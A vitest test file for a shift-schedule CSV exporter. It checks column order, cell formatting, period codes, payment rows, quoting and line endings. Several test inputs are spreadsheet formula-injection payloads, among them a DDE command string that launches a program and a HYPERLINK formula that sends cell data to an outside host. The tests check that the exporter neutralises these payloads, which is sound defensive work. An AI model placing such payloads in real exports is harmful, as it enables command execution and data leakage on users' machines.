/*
 * Pins down the CSV export from single cells to whole texts: how a shift attribute becomes a cell,
 * which days a period code covers, and how payments are merged in as rows. Records go through
 * shareRows for order, tableLines for cells and blank lines, and then mailText or csvFileText for
 * the final text. The two outputs differ: mail lines end with an extra comma and "\n", file lines
 * have exactly 96 cells, CRLF and a byte-order mark. Real CSV libraries read and write the same
 * tables, so the quoting is checked against them and not only against fixed strings.
 */
import { describe, expect, it } from 'vitest';
import { parse } from 'csv-parse/sync';
import { stringify } from 'csv-stringify/sync';
import { CSV_KEYS, CSV_LABELS, cellText, csvFileText, mailText, shareRows, sortKey, tableLines } from './csvTable';
import { paymentRowToShift, paymentTypeName } from './paymentRow';
import { periodFileName, sharePeriod } from './sharePeriod';

/**
 * Cells stand in the order of CSV_KEYS, so a key's index is also its place in a row. An unknown
 * key gives -1 and so an undefined cell.
 */
const col = (key: string) => CSV_KEYS.indexOf(key);
/**
 * The closing comma belongs to the mail format, where it ends the header as it ends the record
 * lines.
 */
const HEADER = CSV_LABELS.join(',') + ',\n';

/**
 * A shift in December 2026, as months count from 0. The fields in `more` are spread last and
 * replace the defaults.
 */
function shift(day: number, more: Record<string, unknown> = {}) {
  return { p_key: 'w1', employment: '駅前店', year: 2026, month: 11, day_of_month: day, day_of_week: new Date(2026, 11, day).getDay(), start_time: '09:00', quitting_time: '17:00', recess: 60, ...more };
}

/**
 * Built from local date parts, because toISOString converts to UTC and could give the neighbouring
 * day. null stands for an open end of the period.
 */
function ymd(d: Date | null): string | null {
  return d ? `${d.getFullYear()}-${String(d.getMonth() + 1).padStart(2, '0')}-${String(d.getDate()).padStart(2, '0')}` : null;
}

describe('the columns', () => {
  // Order matters as much as number here: keys and labels are matched by index, so a column moved
  // in only one list would put values under the wrong heading.
  it('are the 96 shift attributes with their labels, in order', () => {
    expect(CSV_KEYS).toHaveLength(96);
    expect(CSV_KEYS.slice(0, 5)).toEqual(['year', 'month', 'day_of_month', 'day_of_week', 'start_time']);
    expect(CSV_KEYS.slice(29, 33)).toEqual(['employment', 'memo', 'hourly_wage', 'currency']);
    expect(CSV_KEYS.slice(-2)).toEqual(['adjustments2', 'adjustments_type2']);
    expect(CSV_LABELS.slice(-4)).toEqual(['調整額', '調整額種類', '月調整額', '月調整額種類']);
  });
});

describe('the cell of a column', () => {
  // Some cases look alike but differ. A wage of 0 as a number gives an empty cell while the text
  // "0" is kept. A line feed becomes a blank but a carriage return stays, so "a\r\nb" gives "a\r
  // b". The line feed is replaced before the formula check: "\n=1+2" starts with a blank by then
  // and gets no apostrophe. "-500" counts as a number and is left alone, "+5" does not.
  it.each([
    ['month', 0, '1'],
    ['month', '11', '12'],
    ['month', undefined, '1'],
    ['memo', '一行目\n二行目', '一行目 二行目'],
    ['memo', 'a\r\nb', 'a\r b'],
    ['employment', '駅前店', '駅前店'],
    ['closing_day', 99, '月末'],
    ['closing_day', '99', '月末'],
    ['closing_day', 25, '25日'],
    ['closing_day', '25', '25日'],
    ['closing_day', 0, ''],
    ['closing_day', '0', ''],
    ['closing_day', '', ''],
    ['day_of_week', 0, '日'],
    ['day_of_week', '6', '土'],
    ['day_of_week', undefined, ''],
    ['travel_allowance_type', 1, '勤務毎'],
    ['other_allowance_type', '2', '月額'],
    ['adjustments_type', '3', ''],
    ['night_allowance_type', '1', '増額'],
    ['holiday_allowance_type3', 2, 'パーセント増額'],
    ['overtime_allowance_type', '', ''],
    ['adjustments_type2', '1', '増額'],
    ['hourly_wage', 0, ''],
    ['hourly_wage', '0', '0'],
    ['hourly_wage', 1100, '1100'],
    ['recess', null, ''],
    ['start_time', '', ''],
    // A text a spreadsheet would run as a formula is kept as text; numbers stay numbers.
    ['memo', '=1+2', "'=1+2"],
    ['memo', '=HYPERLINK("http://example.com/?"&A1,"click")', '\'=HYPERLINK("http://example.com/?"&A1,"click")'],
    ['memo', '+81 90', "'+81 90"],
    ['memo', '-2+3', "'-2+3"],
    ['memo', '@SUM(A1:A2)', "'@SUM(A1:A2)"],
    ['memo', '\t=1+2', "'\t=1+2"],
    ['memo', '\r=1+2', "'\r=1+2"],
    ['memo', '\n=1+2', ' =1+2'],
    ['memo', 'a=1+2', 'a=1+2'],
    ['memo', '賞与/=1+2', '賞与/=1+2'],
    ['employment', '=cmd|\' /C calc\'!A0', "'=cmd|' /C calc'!A0"],
    ['employment', '-駅前店', "'-駅前店"],
    ['adjustments', -500, '-500'],
    ['adjustments', '-500', '-500'],
    ['adjustments2', '-12.5', '-12.5'],
    ['hourly_wage', '+5', "'+5"],
  ])('%s = %j gives %j', (key, value, expected) => {
    // The record holds nothing but the one field, so a cell must not depend on other attributes
    // being there.
    expect(cellText({ [key]: value }, key)).toBe(expected);
  });
});

describe('the period of a code', () => {
  // Weeks run from Monday to Sunday. A Sunday is the case that shows it: the 13th closes the week
  // that began on the 7th, where a week starting on Sunday would begin on the 13th.
  const SUNDAY = new Date(2026, 11, 13, 10, 0);
  const WEDNESDAY = new Date(2026, 11, 9, 10, 0);
  const FEBRUARY = new Date(2027, 1, 10, 10, 0);
  // In January the month before lies in the previous year, so code 3 has to step back to December
  // 2026.
  const JANUARY = new Date(2027, 0, 5, 10, 0);
  it.each([
    ['this week on a Sunday', '2', SUNDAY, '2026-12-07', '2026-12-13'],
    ['last week on a Sunday', '1', SUNDAY, '2026-11-30', '2026-12-06'],
    ['this week on a Wednesday', '2', WEDNESDAY, '2026-12-07', '2026-12-13'],
    ['last month in January', '3', JANUARY, '2026-12-01', '2026-12-31'],
    ['this month in February', '4', FEBRUARY, '2027-02-01', '2027-02-28'],
    ['last year', '5', FEBRUARY, '2026-01-01', '2026-12-31'],
    ['this year in February', '6', FEBRUARY, '2027-01-01', '2027-12-31'],
    ['everything', '7', FEBRUARY, null, null],
  ])('%s', (_, code, today, first, last) => {
    const p = sharePeriod(code, today);
    expect([ymd(p.first), ymd(p.last)]).toEqual([first, last]);
  });

  // All names are for 13 December 2026. A month or year code gives just that month or year, a week
  // code needs its first and last day, and the open period has no date to name.
  it.each([
    ['4', 'shifts-2026-12.csv'],
    ['3', 'shifts-2026-11.csv'],
    ['6', 'shifts-2026.csv'],
    ['5', 'shifts-2025.csv'],
    ['2', 'shifts-2026-12-07_2026-12-13.csv'],
    ['7', 'shifts-all.csv'],
  ])('code %s names the file %s', (code, name) => {
    expect(periodFileName(code, new Date(2026, 11, 13))).toBe(name);
  });
});

describe('the mail text', () => {
  it('is the header line alone when there are no records', () => {
    // Even with blank lines switched on there is nothing to fill, as they only go between two
    // records.
    expect(mailText(tableLines([], 'YES'))).toBe(HEADER);
  });

  it('writes every cell as the record gives it and ends each line with a comma', () => {
    const text = mailText(tableLines(shareRows([shift(3, { closing_day: 99, hourly_wage: 1100, memo: '棚卸し' })], []), 'NO'));
    // The text ends with a line feed, so splitting gives a third, empty piece after the row.
    const [header, row, end] = text.split('\n');
    expect(header + '\n').toBe(HEADER);
    expect(end).toBe('');
    const cells = row.split(',');
    // 96 columns and the closing comma: the split finds one more, empty cell at index 96.
    expect(cells).toHaveLength(97);
    expect(cells[96]).toBe('');
    // The stored month 11 is written as 12, and the weekday number as its character.
    expect(cells.slice(0, 7)).toEqual(['2026', '12', '3', '木', '09:00', '17:00', '60']);
    expect([cells[col('employment')], cells[col('memo')], cells[col('hourly_wage')], cells[col('closing_day')]]).toEqual(['駅前店', '棚卸し', '1100', '月末']);
  });

  // One blank line stands for each day skipped within a month: between the 3rd and the 7th these
  // are the 4th, 5th and 6th. A change of month resets this, so from 30 November to 2 December
  // there is none, although 1 December has no record.
  it.each([
    ['the 3rd and the 7th of one month give three blank lines', [shift(3), shift(7)], 'YES', 3],
    ['without the choice there are none', [shift(3), shift(7)], 'NO', 0],
    ['the 30th and the next month’s 2nd give none', [shift(30, { month: 10 }), shift(2)], 'YES', 0],
    ['two records of one day give none', [shift(5), shift(5, { p_key: 'w2' })], 'YES', 0],
    ['none before the first record or after the last', [shift(20)], 'YES', 0],
  ])('%s', (_, records, choice, blanks) => {
    const lines = mailText(tableLines(shareRows(records, []), choice)).split('\n');
    // One more than the blank lines, for the empty piece after the last line feed.
    expect(lines.filter((l) => l === '')).toHaveLength(blanks + 1);
    expect(lines.at(-1)).toBe('');
    // Without the header and that last piece, what is left empty are the real blank lines.
    expect(lines.slice(1, -1).filter((l) => l === '')).toHaveLength(blanks);
  });

  it('writes a payment as its own row after the day’s shifts, with the memo "type/memo" and the amount as monthly adjustment', () => {
    const payment = { key: 'p1', p_key: 'w1', year: 2026, month: 11, day_of_month: 5, day_of_week: 6, payment_date: '2026/12/05[土]', payment_amount: '30000', payment_type: '2', payment_memo: '冬', displayPaymentType: '賞与' };
    const rows = shareRows([shift(5), shift(5, { p_key: 'w2', employment: '本町店' }), shift(9)], [payment]);
    // The payment falls on the 5th and follows both shifts of that day, before the shift of the
    // 9th. It shows as an empty name because its row carries no workplace name.
    expect(rows.map((r) => r.employment ?? '')).toEqual(['駅前店', '本町店', '', '駅前店']);
    const lines = mailText(tableLines(rows, 'NO')).split('\n');
    const cells = lines[3].split(',');
    // Keeps only the filled columns, so the comparison below also fails when a payment writes into
    // a column it should leave empty.
    const filled = Object.fromEntries(CSV_KEYS.map((k, i) => [k, cells[i]]).filter(([, v]) => v !== ''));
    expect(filled).toEqual({ year: '2026', month: '12', day_of_month: '5', day_of_week: '土', memo: '賞与/冬', adjustments2: '30000', adjustments_type2: '増額' });
    // The same cell found by its label, which ties the heading to the key adjustments2.
    expect(cells[CSV_LABELS.indexOf('月調整額')]).toBe('30000');
  });

  it('quotes a cell with a comma, a quote or a carriage return so a CSV reader keeps the columns', () => {
    const memo = '遅番, 代理 "山田"';
    const text = mailText(tableLines(shareRows([shift(3, { memo, employment: 'A\r\nB' }), shift(4)], []), 'NO'));
    // With this option off the parser throws on a row of another length, so an unquoted comma
    // would already fail here.
    const rows = parse(text, { relax_column_count: false }) as string[][];
    expect(rows).toHaveLength(3);
    expect(rows.every((r) => r.length === 97)).toBe(true);
    expect(rows[1][col('memo')]).toBe(memo);
    // The carriage return survives in the cell. It has to be quoted, or a reader could take it for
    // the end of the line.
    expect(rows[1][col('employment')]).toBe('A\r B');
    expect(rows[1][col('start_time')]).toBe('09:00');
    expect(text).toContain(',"遅番, 代理 ""山田""",');
  });
  it('is what the CSV writer gives for the whole table, rows without a cell to quote included', () => {
    // One record each for a comma, a quote and a carriage return, and one with nothing to quote.
    // The gap from the 5th to the 9th adds three blank lines.
    const records = [shift(3, { memo: 'a,b' }), shift(4, { memo: 'q"' }), shift(5, { employment: 'x\ry' }), shift(9)];
    const lines = tableLines(shareRows(records, []), 'YES');
    // A blank line is an entry without cells and becomes an empty row. The added empty cell
    // produces the closing comma of the mail format.
    const whole = stringify(
      lines.map((cells) => (cells ? [...cells, ''] : [])),
      { record_delimiter: 'unix', quote_record_delimiter: true },
    );
    expect(mailText(lines)).toBe(whole);
  });
});

describe('the file text', () => {
  it('has a byte-order mark, CRLF line ends and 96 cells a row, blank lines as empty rows', () => {
    const text = csvFileText(tableLines(shareRows([shift(3, { memo: 'a,b' }), shift(5)], []), 'YES'));
    expect(text.startsWith('\uFEFF')).toBe(true);
    expect(text.endsWith('\r\n')).toBe(true);
    // Once the CRLF pairs are removed no line feed may remain, which would mean a line ended in
    // "\n" alone.
    expect(text.replace(/\r\n/g, '')).not.toMatch(/\n/);
    // The byte-order mark is cut off first, or it would become part of the first label.
    const rows = parse(text.slice(1)) as string[][];
    // Header, the 3rd, a blank row for the 4th, and the 5th. Blank rows are written with their 96
    // empty cells, so a strict reader sees one width throughout.
    expect(rows.map((r) => r.length)).toEqual([96, 96, 96, 96]);
    expect(rows[0]).toEqual(CSV_LABELS);
    expect(rows[1][col('memo')]).toBe('a,b');
    expect(rows[2].every((c) => c === '')).toBe(true);
    expect(rows[3][col('day_of_month')]).toBe('5');
  });

  it('holds no cell a spreadsheet would run: a formula memo or workplace name starts with "\'", a negative adjustment stays a number', () => {
    const formula = '=HYPERLINK("http://example.com/?"&A1,"click")';
    const payment = { p_key: 'w1', year: 2026, month: 11, day_of_month: 4, payment_amount: '-3000', payment_type: '9', payment_memo: '=1+2' };
    const text = csvFileText(tableLines(shareRows([shift(3, { memo: formula, employment: '@駅前店', adjustments: -500 })], [payment]), 'NO'));
    const rows = parse(text.slice(1)) as string[][];
    expect([rows[1][col('memo')], rows[1][col('employment')], rows[1][col('adjustments')]]).toEqual([`'${formula}`, "'@駅前店", '-500']);
    // The payment's memo needs no apostrophe: the type name and slash come first, so the cell does
    // not start with "=".
    expect([rows[2][col('memo')], rows[2][col('adjustments2')]]).toEqual(['その他/=1+2', '-3000']);
    const cells = rows.slice(1).flat();
    // Looks through the data rows for a cell that starts like a formula. Whole negative numbers
    // are let through, since -500 and -3000 must stay numbers.
    expect(cells.filter((c) => /^[=+\-@\t\r]/.test(c) && !/^-\d+$/.test(c))).toEqual([]);
  });
});

describe('a payment as a shift-shaped row', () => {
  // The slash is written even when the memo is empty or absent, and a type without a name of its
  // own, such as "7", falls back to "その他".
  it.each([
    [{ payment_type: '1', payment_memo: '' }, '有給休暇/'],
    [{ payment_type: '3' }, '一時金/'],
    [{ payment_type: '7', payment_memo: 'x' }, 'その他/x'],
  ])('%j has the memo %s', (payment, memo) => {
    expect(paymentRowToShift(payment).memo).toBe(memo);
  });

  it('carries the key, workplace and date, and nothing of pay but the monthly adjustment', () => {
    const row = paymentRowToShift({ key: 'k', p_key: 'w', year: 2026, month: 0, day_of_month: 2, day_of_week: 5, payment_amount: '500', payment_type: '9' });
    // The whole row is compared, so a wage or time field that slipped in with a value would fail.
    // The month stays counted from 0 here; only the cell adds one.
    expect(row).toEqual({ key: 'k', p_key: 'w', year: 2026, month: 0, day_of_month: 2, day_of_week: 5, memo: 'その他/', adjustments2: '500', adjustments_type2: '1' });
    expect(paymentTypeName(undefined)).toBe('その他');
  });
});

describe('the sort key', () => {
  it('is midnight of the day as yyyyMMddHHmmss', () => {
    expect(sortKey({ year: 2026, month: 0, day_of_month: 5 })).toBe('20260105000000');
    // Text values must give the same key as numbers. Adding 1 to the text "11" without converting
    // it would give "111" instead of 12.
    expect(sortKey({ year: '2026', month: '11', day_of_month: '31' })).toBe('20261231000000');
  });
});
